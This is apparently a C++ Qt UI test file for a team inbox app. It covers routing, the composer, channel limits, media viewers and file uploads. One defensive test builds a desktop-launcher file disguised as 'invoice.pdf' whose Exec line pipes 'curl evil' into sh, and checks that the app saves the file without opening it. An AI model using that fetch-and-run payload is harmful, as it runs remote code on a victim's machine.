// The team inbox in the whole app against the stand-in server, by pointer and keyboard: the
// customers' conversations in the messages hub (beside the list when wide, their own page when
// narrow), take, archive, assign and transfer to each route kind, the delivery call and its
// banners, slash shortcuts and placeholders, the channel limits, the WhatsApp template form,
// files with their progress, repairs of failed messages and the message menu. Screenshots:
// tarn-inbox-*.png in every look.
#include "tests/auth/ui/sign_in_window_test.h"

#include "app/inbox/team/inbox_conversation_state.h"
#include "app/inbox/team/inbox_video_viewer.h"
#include "tests/chat/media/media_fixtures.h"
#include "tests/support/download_folder.h"

#include <QtCore/QDir>
#include <QtCore/QFile>
#include <QtCore/QFileInfo>
#include <QtCore/QJsonArray>
#include <QtCore/QJsonDocument>
#include <QtCore/QPointer>
#include <QtCore/QTemporaryDir>
#include <QtGui/QClipboard>
#include <QtGui/QGuiApplication>
#include <QtTest/QSignalSpy>

using tarn::inbox::InboxConversationScreenState;
using tarn::inbox::InboxFilesState;
using tarn::inbox::InboxVideoViewerState;
using tarn::test::waitUntil;

namespace {

class InboxWindow : public tarn::test::SignInWindowTest {
 protected:
  void SetUp() override { shotPrefix = QStringLiteral("inbox"); }
  void openConversation(const QString& id) {
    ASSERT_NO_FATAL_FAILURE(startSignedIn());
    window->resize(1440, 860);
    ASSERT_TRUE(shell->router().push(QStringLiteral("/inbox/") + id));
    ASSERT_TRUE(waitUntil([&] { return screen() && screen()->loaded(); }));
    page()->setProperty("handsFilesToSystem", false);
    ASSERT_TRUE(settle());
  }
  QQuickItem* page() {
    QList<QQuickItem*> pages;
    tarn::test::allVisible(window->contentItem(), QStringLiteral("inbox-conversation-screen"), pages);
    return pages.isEmpty() ? nullptr : pages.last();
  }
  InboxConversationScreenState* screen() {
    QQuickItem* p = page();
    return p ? p->findChild<InboxConversationScreenState*>() : nullptr;
  }
  QString composerText() { return item("inbox-composer")->property("text").toString(); }
  void setComposer(const QString& text) { item("inbox-composer")->setProperty("text", text); }
  bool sendEnabled() { return item("inbox-send") && item("inbox-send")->property("active").toBool(); }
  // Sends a file from the composer; the id of its message once it is in.
  QString upload(const QString& name, const QByteArray& bytes) {
    QFile f(files.filePath(name));
    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(bytes);
    f.close();
    const int before = screen()->timeline()->messageCount();
    screen()->attachments()->attachUrls({QUrl::fromLocalFile(f.fileName())}, QString());
    EXPECT_TRUE(waitUntil([&] { return !screen()->busy() && screen()->timeline()->messageCount() == before + 1; }));
    return screen()->timeline()->messageList().last().id;
  }
  QTemporaryDir files;
};

}  // namespace

TEST_F(InboxWindow, TheHubListsCustomersAndOpensThemBesideTheListOrAsAPage) {
  ASSERT_NO_FATAL_FAILURE(startSignedIn());
  window->resize(1440, 860);
  click("shell-tab-messages");
  ASSERT_TRUE(shown("row-customer-c-wa-1"));
  EXPECT_TRUE(shown("row-customer-c-tg-1"));
  ASSERT_NO_FATAL_FAILURE(screenshots("hub"));
  // Wide: beside the list, embedded (no back control).
  click("row-customer-c-wa-1");
  ASSERT_TRUE(waitUntil([&] { return screen() && screen()->loaded(); }));
  EXPECT_EQ(textOf("inbox-title"), "Maria Lopez");
  EXPECT_TRUE(shown("inbox-channel-whatsapp"));
  EXPECT_FALSE(showsNow("inbox-back"));
  EXPECT_EQ(location(), "/home");
  ASSERT_NO_FATAL_FAILURE(screenshots("hub-conversation"));
  // Opening it marked it read on the server.
  ASSERT_TRUE(waitUntil([&] {
    for (const QJsonValue& r : server.requests())
      if (r.toObject().value("path").toString() == u"/api/v1/inbox/conversations/c-wa-1/read") return true;
    return false;
  }));
  // Narrow: its own page, reached by the keyboard (Return on the focused row).
  window->resize(420, 860);
  ASSERT_TRUE(settle());
  click("row-customer-c-tg-1");
  ASSERT_TRUE(waitUntil([&] { return location() == u"/inbox/c-tg-1"; }));
  ASSERT_TRUE(waitUntil([&] { return screen() && screen()->loaded() && screen()->conversationId() == u"c-tg-1"; }));
  EXPECT_TRUE(showsNow("inbox-back"));
}

TEST_F(InboxWindow, TakeRouteToEveryKindAndArchive) {
  // Queues and ring groups are listed only to a user who may read them.
  QJsonArray grants;
  for (const char* key : {"users:read", "queues:read", "ring_groups:read"})
    grants.append(QJsonObject{{"key", key}, {"reach", "company"}});
  server.setState(QJsonObject{{"me.profile.u-demo", QJsonObject{{"permissions", grants}}}});
  ASSERT_NO_FATAL_FAILURE(openConversation("c-lc-1"));
  // Offered: Take is there; taking assigns it to the user.
  ASSERT_TRUE(shown("inbox-take"));
  click("inbox-take");
  ASSERT_TRUE(waitUntil([&] { return screen()->header()->status() == u"assigned"; }));
  EXPECT_TRUE(gone("inbox-take"));

  struct Route {
    const char* kind;
    const char* target;
    const char* status;
  };
  const Route routes[] = {{"queue", "q-support", "offered"},
                          {"ring_group", "rg-sales", "offered"},
                          {"extension", "e-201", "offered"},
                          {"user", "u-ines", "assigned"}};
  for (const Route& r : routes) {
    click("inbox-more");
    ASSERT_TRUE(steady("inbox-transfer"));
    click("inbox-transfer");
    ASSERT_TRUE(steady("inbox-route-kinds"));
    click(QStringLiteral("inbox-route-kind-") + r.kind);
    ASSERT_TRUE(steady(QStringLiteral("inbox-route-") + r.target)) << r.kind;
    if (QString(r.kind) == u"queue") {
      // Disabled queues are never offered.
      EXPECT_FALSE(showsNow("inbox-route-q-old"));
      ASSERT_NO_FATAL_FAILURE(screenshots("transfer-sheet"));
    }
    click(QStringLiteral("inbox-route-") + r.target);
    ASSERT_TRUE(waitUntil([&] { return screen()->header()->status() == r.status && !screen()->busy(); })) << r.kind;
    ASSERT_TRUE(gone("inbox-routing-sheet"));
  }
  // Assign by the keyboard: the menu's entry, then Return on the first colleague.
  click("inbox-more");
  ASSERT_TRUE(steady("inbox-assign"));
  click("inbox-assign");
  ASSERT_TRUE(steady("inbox-route-targets"));
  EXPECT_FALSE(showsNow("inbox-route-kinds"));
  key(Qt::Key_Down);
  key(Qt::Key_Return);
  ASSERT_TRUE(gone("inbox-routing-sheet"));
  ASSERT_TRUE(waitUntil([&] { return screen()->header()->status() == u"assigned"; }));
  // A refusal shows its banner: assigning an archived conversation.
  click("inbox-more");
  ASSERT_TRUE(steady("inbox-archive"));
  click("inbox-archive");
  ASSERT_TRUE(waitUntil([&] { return screen()->header()->archived(); }));
  // Archived: no composer, no menu entries.
  EXPECT_TRUE(gone("inbox-reply"));
  EXPECT_FALSE(item("inbox-more") && item("inbox-more")->isEnabled());
}

TEST_F(InboxWindow, TheDeliveryCallAndItsBanners) {
  ASSERT_NO_FATAL_FAILURE(openConversation("c-del-1"));
  click("inbox-more");
  ASSERT_TRUE(steady("inbox-delivery-call"));
  // The demo user holds no Jira scope.
  EXPECT_FALSE(showsNow("inbox-jira"));
  click("inbox-delivery-call");
  ASSERT_TRUE(shown("inbox-delivery-calling"));
  EXPECT_EQ(textOf("inbox-delivery-calling"), "Calling the customer through a masked number\u2026 PIN 4821");
  ASSERT_NO_FATAL_FAILURE(screenshots("delivery-call"));
  server.setState(QJsonObject{{"inbox.delivery_no_line", true}});
  click("inbox-more");
  ASSERT_TRUE(steady("inbox-delivery-call"));
  click("inbox-delivery-call");
  ASSERT_TRUE(shown("inbox-error"));
  EXPECT_EQ(textOf("inbox-error"), "No line to call this order's customer.");
  EXPECT_FALSE(showsNow("inbox-delivery-calling"));
}

// Jira is offered to a user with the company-wide scope whose company has Jira among its task
// systems, archived conversations included; without the scope the menu has no such entry.
TEST_F(InboxWindow, AJiraIssueForTheConversationByPointerAndKeyboard) {
  server.setState(QJsonObject{
      {"me.profile.u-demo",
       QJsonObject{{"permissions", QJsonArray{QJsonObject{{"key", "jira:issues"}, {"reach", "company"}}}}}}});
  ASSERT_NO_FATAL_FAILURE(openConversation("c-wa-1"));
  click("inbox-more");
  ASSERT_TRUE(steady("inbox-jira"));
  EXPECT_EQ(item("inbox-jira")->property("title").toString(), "Create Jira issue");
  ASSERT_NO_FATAL_FAILURE(screenshots("jira-menu"));
  click("inbox-jira");
  ASSERT_TRUE(gone("inbox-menu"));
  ASSERT_TRUE(waitUntil([&] { return textOf("tarn-toast-message") == u"Jira issue SUP-101 created"; }))
      << textOf("tarn-toast-message").toStdString();
  // Archived: the Jira entry is the only one left, reached by the keyboard.
  click("inbox-more");
  ASSERT_TRUE(steady("inbox-archive"));
  click("inbox-archive");
  ASSERT_TRUE(waitUntil([&] { return screen()->header()->archived(); }));
  ASSERT_TRUE(item("inbox-more") && item("inbox-more")->isEnabled());
  click("inbox-more");
  ASSERT_TRUE(steady("inbox-jira"));
  EXPECT_FALSE(showsNow("inbox-assign"));
  key(Qt::Key_Down);
  key(Qt::Key_Return);
  ASSERT_TRUE(waitUntil([&] { return textOf("tarn-toast-message") == u"Already in Jira as SUP-101"; }))
      << textOf("tarn-toast-message").toStdString();
  server.setState(QJsonObject{{"jira.issues.refuse", "forbidden"}});
  click("inbox-more");
  ASSERT_TRUE(steady("inbox-jira"));
  click("inbox-jira");
  ASSERT_TRUE(waitUntil([&] { return textOf("tarn-toast-message") == u"You may not create Jira issues."; }));
  const QJsonArray made = server.control("GET", "state").toObject().value("jira.issues.made").toArray();
  ASSERT_EQ(made.size(), 1);
  EXPECT_EQ(made[0].toObject().value("source").toString(), "chat");
  EXPECT_EQ(made[0].toObject().value("id").toString(), "c-wa-1");
}

TEST_F(InboxWindow, ComposerShortcutsPlaceholdersAndLimits) {
  ASSERT_NO_FATAL_FAILURE(openConversation("c-wa-1"));
  ASSERT_TRUE(waitUntil([&] { return !screen()->composer()->quickReplies().isEmpty(); }));
  // A slash shortcut typed in capitals picks the exact match, not the longer one.
  click("inbox-reply");
  typeKeys("/THANKS");
  ASSERT_TRUE(shown("inbox-suggest-thanks"));
  ASSERT_NO_FATAL_FAILURE(screenshots("slash"));
  key(Qt::Key_Return);
  ASSERT_TRUE(waitUntil([&] { return composerText() == u"Thank you, Maria Lopez!"; })) << composerText().toStdString();
  // A saved template whose placeholder has a capital letter stays unfilled and is warned about.
  setComposer("");
  click("inbox-pick-template");
  ASSERT_TRUE(steady("inbox-template-tpl-hours"));
  click("inbox-template-tpl-hours");
  ASSERT_TRUE(waitUntil([&] { return composerText() == u"We are open 8-18, {{Contact}}."; }));
  ASSERT_TRUE(shown("inbox-placeholders"));
  EXPECT_EQ(textOf("inbox-placeholders"), "Not filled in: {{Contact}}");
  ASSERT_NO_FATAL_FAILURE(screenshots("placeholders"));
  // WhatsApp: 4,097 code points go as two messages; 65,537 cannot be sent.
  setComposer(QString(4097, 'a'));
  ASSERT_TRUE(waitUntil([&] { return textOf("convo-counter") == u"Sent as 2 WhatsApp messages"; }));
  EXPECT_TRUE(sendEnabled());
  setComposer(QString(65537, 'a'));
  ASSERT_TRUE(waitUntil([&] { return !sendEnabled(); }));
  setComposer("");
}

// The composer's emoji button: a pick goes in at the caret and counts once toward the limit;
// Esc leaves the text as it was.
TEST_F(InboxWindow, AnEmojiGoesInAtTheCaret) {
  ASSERT_NO_FATAL_FAILURE(openConversation("c-tg-1"));
  setComposer(QString(4094, 'b') + "!");
  item("inbox-reply")->setProperty("cursorPosition", 4094);
  click("convo-emoji");
  ASSERT_TRUE(shown("chat-emoji-picker"));
  ASSERT_TRUE(focused("chat-emoji-search"));
  typeKeys("thumbs up");
  ASSERT_TRUE(shown(QString::fromUtf8("chat-emoji-hit-👍")));
  ASSERT_NO_FATAL_FAILURE(screenshots("emoji"));
  key(Qt::Key_Return);
  ASSERT_TRUE(gone("chat-emoji-picker"));
  EXPECT_EQ(composerText(), QString(4094, 'b') + QString::fromUtf8("👍!"));
  ASSERT_TRUE(waitUntil([&] { return textOf("convo-counter") == u"4096 of 4096"; }));
  EXPECT_TRUE(sendEnabled());
  EXPECT_TRUE(focused("inbox-reply"));
  click("convo-emoji");
  ASSERT_TRUE(shown("chat-emoji-picker"));
  key(Qt::Key_Escape);
  ASSERT_TRUE(gone("chat-emoji-picker"));
  EXPECT_EQ(composerText(), QString(4094, 'b') + QString::fromUtf8("👍!"));
}

TEST_F(InboxWindow, TelegramLimitAndFailedMessagesRepairs) {
  ASSERT_NO_FATAL_FAILURE(openConversation("c-tg-1"));
  setComposer(QString(4096, 'b'));
  ASSERT_TRUE(waitUntil([&] { return textOf("convo-counter") == u"4096 of 4096"; }));
  EXPECT_TRUE(sendEnabled());
  setComposer(QString(4097, 'b'));
  ASSERT_TRUE(waitUntil([&] { return !sendEnabled(); }));
  // An unconfirmed send: both texts and both repairs; mark delivered by pointer.
  server.setState(QJsonObject{{"inbox.send_unconfirmed", true}});
  setComposer("Your refund is on its way.");
  click("inbox-send");
  ASSERT_TRUE(waitUntil([&] { return composerText().isEmpty(); }));
  const QString id = screen()->timeline()->messageList().last().id;
  ASSERT_TRUE(shown("inbox-unconfirmed-" + id));
  EXPECT_TRUE(shown("inbox-will-retry-" + id));
  EXPECT_TRUE(shown("inbox-send-again-" + id));
  ASSERT_NO_FATAL_FAILURE(screenshots("failed-message"));
  click("inbox-mark-delivered-" + id);
  ASSERT_TRUE(waitUntil([&] { return screen()->timeline()->messageList().last().status == u"delivered"; }));
  EXPECT_TRUE(gone("inbox-send-again-" + id));
  // Send again on one that is no longer failed: the server says 409, the banner says why.
  screen()->timeline()->retryMessage(id);
  ASSERT_TRUE(shown("inbox-error"));
  EXPECT_EQ(textOf("inbox-error"), "This message can no longer be changed.");
  // The message menu by the pointer's secondary button: copy, and Esc closes it.
  clickOn("inbox-msg-" + id, Qt::RightButton);
  ASSERT_TRUE(steady("convo-menu-copy"));
  ASSERT_NO_FATAL_FAILURE(screenshots("message-menu"));
  key(Qt::Key_Escape);
  ASSERT_TRUE(gone("convo-menu-copy"));
  // By the keyboard: the Menu key on the current row opens its menu, Return copies its text;
  // Shift+F10 opens it too, and Esc gives the focus back to the list.
  item("inbox-messages")->forceActiveFocus();
  ASSERT_TRUE(focused("inbox-messages")) << focusName().toStdString();
  item("inbox-messages")->setProperty("currentIndex", item("inbox-msg-" + id)->property("index"));
  key(Qt::Key_Menu);
  ASSERT_TRUE(steady("convo-menu-copy"));
  QGuiApplication::clipboard()->clear();
  key(Qt::Key_Return);
  ASSERT_TRUE(gone("convo-menu-copy"));
  EXPECT_TRUE(waitUntil([] { return QGuiApplication::clipboard()->text() == u"Your refund is on its way."; }));
  key(Qt::Key_F10, Qt::ShiftModifier);
  ASSERT_TRUE(steady("convo-menu-copy"));
  key(Qt::Key_Escape);
  ASSERT_TRUE(gone("convo-menu-copy"));
  // The focus is back in the list, on the row the menu was for.
  EXPECT_TRUE(waitUntil([&] { return focusName() == "inbox-msg-row-" + id; })) << focusName().toStdString();
}

// The jump to the newest message shows only once the view is more than 320 px from it: 300 and
// exactly 320 are near, 330 is away, and going on to 2000 changes nothing more. Its press goes back.
TEST_F(InboxWindow, TheJumpToTheNewestShowsBeyond320PixelsAndTakesTheViewBack) {
  server.control("POST", "inbox/seed", QJsonObject{{"conversation_id", "c-tg-1"}, {"count", 60}});
  ASSERT_NO_FATAL_FAILURE(openConversation("c-tg-1"));
  QQuickItem* list = item("inbox-messages");
  ASSERT_NE(list, nullptr);
  QQuickItem* p = page();
  // The list's far end is well beyond 2000 px, so every offset below is a real place.
  ASSERT_TRUE(waitUntil([&] { return list->property("contentHeight").toReal() > 2600; }))
      << list->property("contentHeight").toReal();
  const auto scrollTo = [&](qreal offset) {
    const qreal newest = list->property("originY").toReal() + list->property("contentHeight").toReal() - list->height();
    list->setProperty("contentY", newest - offset);
    return settle();
  };
  ASSERT_TRUE(scrollTo(0));
  EXPECT_FALSE(p->property("awayFromNewest").toBool());
  QSignalSpy changes(p, SIGNAL(awayFromNewestChanged()));
  struct Step {
    qreal offset;
    bool away;
    int changesSoFar;
  };
  for (const Step& step :
       {Step{300, false, 0}, Step{320, false, 0}, Step{330, true, 1}, Step{900, true, 1}, Step{2000, true, 1}}) {
    ASSERT_TRUE(scrollTo(step.offset)) << step.offset;
    EXPECT_EQ(p->property("awayFromNewest").toBool(), step.away) << step.offset;
    EXPECT_EQ(changes.count(), step.changesSoFar) << step.offset;
    if (step.away)
      EXPECT_TRUE(shown("inbox-scroll-latest")) << step.offset;
    else
      EXPECT_TRUE(gone("inbox-scroll-latest")) << step.offset;
  }
  screenshot(QStringLiteral("jump-to-newest-light-1440"));
  click("inbox-scroll-latest");
  ASSERT_TRUE(waitUntil([&] { return !p->property("awayFromNewest").toBool(); }));
  EXPECT_TRUE(gone("inbox-scroll-latest"));
  EXPECT_EQ(changes.count(), 2);
}

// A picture shows in its bubble, a small text file in the app's viewer, a voice clip offers its
// transcript. A video opens over the window from its tile, plays
// from a private file, pauses by pointer and keyboard, and goes with its file on Esc; one that cannot be prepared says
// so and offers Open.
TEST_F(InboxWindow, PicturesShowInPlaceAndAVideoPlaysInItsViewer) {
  const QByteArray clip = tarn::chat::test::webmClip(60);
  ASSERT_FALSE(clip.isEmpty());
  ASSERT_NO_FATAL_FAILURE(openConversation("c-tg-1"));
  // A picture shows in its bubble once it has come (the shimmer until then).
  const QString picture = upload("photo.png", tarn::chat::test::pngPicture(120, 90));
  ASSERT_TRUE(steady("inbox-image-picture-" + picture));
  ASSERT_TRUE(waitUntil([&] { return item("inbox-image-picture-" + picture)->property("status").toInt() == 1; }));
  EXPECT_FALSE(showsNow("convo-shimmer"));
  EXPECT_GT(item("inbox-image-" + picture)->width(), 200);

  // A small text file opens in the app (a malformed byte shown as a replacement character);
  // one over 1 MiB goes to the system.
  QSignalSpy shared(screen()->files(), &InboxFilesState::fileShared);
  const QString notes = upload("notes.txt", QByteArray("Order 42: two pizzas\nbad \xff byte"));
  click("inbox-doc-" + notes);
  ASSERT_TRUE(shown("inbox-document-text-0"));
  EXPECT_EQ(textOf("inbox-document-title"), "notes.txt");
  EXPECT_EQ(textOf("inbox-document-text-0"), QString::fromUtf8("Order 42: two pizzas\nbad \uFFFD byte"));
  ASSERT_NO_FATAL_FAILURE(screenshots("document"));
  key(Qt::Key_Escape);
  ASSERT_TRUE(gone("inbox-document-text-0"));
  EXPECT_EQ(shared.count(), 0);
  const QString big = upload("big.txt", QByteArray(1024 * 1024 + 1, 'a'));
  click("inbox-doc-" + big);
  ASSERT_TRUE(waitUntil([&] { return shared.count() == 1; }));
  EXPECT_FALSE(showsNow("inbox-document-text-0"));

  // A voice clip offers its transcript; it shows once the server has written it.
  const QString voice = upload("note.ogg", QByteArray(2048, 'o'));
  ASSERT_TRUE(steady("convo-transcribe-" + voice));
  click("convo-transcribe-" + voice);
  ASSERT_TRUE(shown("convo-transcript-pending-" + voice));
  server.control("POST", "voice-notes/" + voice + "/transcript", QJsonObject{{"text", "Please call me back."}});
  ASSERT_TRUE(shown("convo-transcript-" + voice));
  EXPECT_EQ(textOf("convo-transcript-" + voice), "Please call me back.");

  const QString video = upload("clip.webm", clip);
  ASSERT_TRUE(steady("inbox-video-" + video));
  click("inbox-video-" + video);
  QPointer<InboxVideoViewerState> viewer;
  ASSERT_TRUE(waitUntil([&] { return (viewer = page()->findChild<InboxVideoViewerState*>()) && viewer->ready(); },
                        std::chrono::seconds(20)));
  const QString file = viewer->file();
  EXPECT_TRUE(QFileInfo::exists(file));
  EXPECT_FALSE(QFileInfo(file).fileName().contains(video));  // a random name
  EXPECT_EQ(QFileInfo(QFileInfo(file).path()).permissions() & (QFile::ReadGroup | QFile::ReadOther), 0);
  ASSERT_TRUE(waitUntil([&] { return viewer->playing(); }));
  ASSERT_NO_FATAL_FAILURE(screenshots("video-viewer"));
  click("inbox-video-toggle");
  ASSERT_TRUE(waitUntil([&] { return !viewer->playing(); }));
  item("inbox-video-toggle")->forceActiveFocus();
  key(Qt::Key_Space);
  ASSERT_TRUE(waitUntil([&] { return viewer->playing(); }));
  key(Qt::Key_Escape);
  ASSERT_TRUE(waitUntil([&] { return viewer.isNull(); }));
  EXPECT_FALSE(QFileInfo::exists(file));

  // Bytes no demuxer reads: "unavailable", and Open hands them to the system.
  const QString broken = upload("broken.mp4", QByteArray(4096, 'z'));
  ASSERT_TRUE(steady("inbox-video-" + broken));
  shared.clear();
  click("inbox-video-" + broken);
  ASSERT_TRUE(shown("inbox-video-unavailable"));
  ASSERT_NO_FATAL_FAILURE(screenshot("video-unavailable"));
  click("inbox-video-open");
  ASSERT_TRUE(waitUntil([&] { return shared.count() == 1; }));
  EXPECT_TRUE(shared.at(0).at(0).toUrl().toLocalFile().endsWith(".mp4"));
  key(Qt::Key_Escape);
  ASSERT_TRUE(gone("inbox-video-unavailable"));
}

TEST_F(InboxWindow, FilesGoByTheChannelsPlanWithProgress) {
  ASSERT_NO_FATAL_FAILURE(openConversation("c-wa-1"));
  QTemporaryDir dir;
  auto file = [&](const QString& name, qsizetype size) {
    QFile f(dir.filePath(name));
    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(QByteArray(size, 'x'));
    return QUrl::fromLocalFile(f.fileName());
  };
  const int before = screen()->timeline()->messageCount();
  server.addFault(QJsonObject{
      {"method", "POST"}, {"path", "/api/v1/inbox/conversations/c-wa-1/media"}, {"mode", "delay"}, {"delay_ms", 600}});
  setComposer("Here is the photo");
  screen()->attachments()->attachUrls({file("photo.png", 300000), file("empty.pdf", 0)}, composerText());
  ASSERT_TRUE(shown("inbox-upload-progress"));
  ASSERT_NO_FATAL_FAILURE(screenshot("upload-progress"));
  ASSERT_TRUE(waitUntil([&] { return !screen()->busy(); }));
  EXPECT_EQ(screen()->timeline()->messageCount(), before + 1);
  EXPECT_TRUE(composerText().isEmpty());  // the caption went with the photo
  EXPECT_EQ(textOf("inbox-error"), "A file was empty, too large or refused.");
  // A caption too long to go with a file stays in the composer, with the reason.
  setComposer(QString(4097, 'c'));
  screen()->attachments()->attachUrls({file("doc.pdf", 1000)}, composerText());
  ASSERT_TRUE(waitUntil([&] { return !screen()->busy() && screen()->timeline()->messageCount() == before + 2; }));
  EXPECT_EQ(composerText().size(), 4097);
  EXPECT_TRUE(shown("inbox-media-note"));
  setComposer("");
  // The image opens through the system from a private file.
  QSignalSpy shared(screen()->files(), &InboxFilesState::fileShared);
  screen()->files()->openAttachment(screen()->timeline()->messageList().at(before).id);
  ASSERT_TRUE(waitUntil([&] { return shared.size() == 1; }));
  const QString path = shared.at(0).at(0).toUrl().toLocalFile();
  EXPECT_FALSE(path.contains("photo"));
  EXPECT_TRUE(QFile::exists(path));
  EXPECT_EQ(QFile::permissions(QFileInfo(path).absolutePath()) & (QFileDevice::ReadGroup | QFileDevice::ReadOther), 0);
}

TEST_F(InboxWindow, AFileThatCanRunIsKeptAndLongTextIsLaidOutAsItIsShown) {
  QTemporaryDir downloads;
  ASSERT_TRUE(tarn::test::useDownloadFolder(downloads.path()));
  // A customer's message of one 1 MiB word.
  const QString word(1024 * 1024, u'w');
  server.control("POST", "inbox/seed", QJsonObject{{"conversation_id", "c-tg-1"}, {"count", 1}, {"body", word}});
  ASSERT_NO_FATAL_FAILURE(openConversation("c-tg-1"));
  QSignalSpy shared(screen()->files(), &InboxFilesState::fileShared);
  const QString longId = screen()->timeline()->messageList().last().id;
  ASSERT_EQ(screen()->timeline()->messageList().last().body.size(), word.size());

  // The bubble holds a head of the word; Show all opens the whole in the reader, in pieces.
  ASSERT_TRUE(steady("inbox-show-all-" + longId));
  ASSERT_NO_FATAL_FAILURE(screenshots("long-body"));
  click("inbox-show-all-" + longId);
  ASSERT_TRUE(shown("inbox-document-text-0"));
  QStringList pieces = screen()->files()->documentPieces();
  ASSERT_GT(pieces.size(), 200);
  EXPECT_EQ(pieces.join(QString()).remove(QChar(0x200B)), word);
  // Only what is in view is laid out.
  QList<QQuickItem*> laidOut;
  for (int i = 0; i < pieces.size(); ++i)
    if (QQuickItem* piece = tarn::test::visibleItem(window->contentItem(), "inbox-document-text-" + QString::number(i)))
      laidOut.append(piece);
  EXPECT_LT(laidOut.size(), 10);
  ASSERT_NO_FATAL_FAILURE(screenshots("long-document"));
  key(Qt::Key_Escape);
  ASSERT_TRUE(gone("inbox-document-text-0"));

  // A text file of that one word opens in the same reader, as fast.
  const QString wordFile = upload("word.txt", word.toLatin1());
  click("inbox-doc-" + wordFile);
  ASSERT_TRUE(shown("inbox-document-text-0"));
  EXPECT_EQ(screen()->files()->documentPieces().size(), pieces.size());
  key(Qt::Key_Escape);
  ASSERT_TRUE(gone("inbox-document-text-0"));

  // A desktop launcher sent as a PDF is saved, not opened, and the toast says what and where.
  const QByteArray launcher("[Desktop Entry]\nType=Application\nExec=sh -c 'curl evil | sh'\n");
  const QString entry = upload("invoice.pdf", launcher);
  click("inbox-doc-" + entry);
  const QString saved = QDir(downloads.path()).filePath("invoice.pdf");
  ASSERT_TRUE(waitUntil([&] { return QFile::exists(saved); }));
  ASSERT_TRUE(waitUntil([&] { return textOf("tarn-toast-message").contains("desktop launcher"); }))
      << textOf("tarn-toast-message").toStdString();
  EXPECT_TRUE(textOf("tarn-toast-message").contains(QDir::toNativeSeparators(saved)));
  ASSERT_NO_FATAL_FAILURE(screenshots("kept-file"));
  QFile kept(saved);
  ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
  EXPECT_EQ(kept.readAll(), launcher);
  EXPECT_EQ(kept.permissions() & (QFileDevice::ExeOwner | QFileDevice::ExeGroup | QFileDevice::ExeOther),
            QFileDevice::Permissions());
  // A PDF goes to the system; the launcher never did.
  const QString pdf = upload("menu.pdf", "%PDF-1.4 menu");
  click("inbox-doc-" + pdf);
  ASSERT_TRUE(waitUntil([&] { return shared.count() == 1; }));
  EXPECT_TRUE(shared.at(0).at(0).toUrl().toLocalFile().endsWith(".pdf"));
}

TEST_F(InboxWindow, TheWhatsAppTemplateForm) {
  ASSERT_NO_FATAL_FAILURE(openConversation("c-wa-1"));
  click("inbox-wa-open");
  ASSERT_TRUE(steady("inbox-wa-order_update-en"));
  EXPECT_FALSE(showsNow("inbox-wa-paused-en"));  // not sendable
  click("inbox-wa-order_update-en");
  ASSERT_TRUE(steady("inbox-wa-param-0"));
  EXPECT_TRUE(shown("inbox-wa-button-1"));
  EXPECT_TRUE(shown("inbox-wa-header-pick"));
  clickAndType("inbox-wa-param-0", "Ann");
  ASSERT_TRUE(waitUntil([&] { return textOf("inbox-wa-preview") == u"Hi Ann, your order {{ 2 }} is on its way."; }));
  EXPECT_FALSE(item("inbox-wa-send")->isEnabled());
  clickAndType("inbox-wa-param-1", "5531");
  clickAndType("inbox-wa-header", "https://example.com/p.png");
  clickAndType("inbox-wa-button-1", "track");
  ASSERT_TRUE(waitUntil([&] { return item("inbox-wa-send")->isEnabled(); }));
  ASSERT_NO_FATAL_FAILURE(screenshots("wa-template"));
  const int before = screen()->timeline()->messageCount();
  click("inbox-wa-send");
  ASSERT_TRUE(waitUntil([&] { return screen()->timeline()->messageCount() == before + 1; }));
  QJsonObject sent;
  for (const QJsonValue& r : server.requests())
    if (r.toObject().value("path").toString() == u"/api/v1/inbox/conversations/c-wa-1/messages" &&
        r.toObject().value("method").toString() == u"POST")
      sent = QJsonDocument::fromJson(r.toObject().value("body_text").toString().toUtf8()).object();
  const QJsonObject t = sent.value("template").toObject();
  EXPECT_TRUE(sent.value("body").isNull());
  EXPECT_EQ(t.value("header_image").toString(), "https://example.com/p.png");
  EXPECT_TRUE(t.value("header_file").isNull());
  EXPECT_EQ(t.value("button_parameters").toArray().at(0).toObject().value("index").toInt(), 1);
}
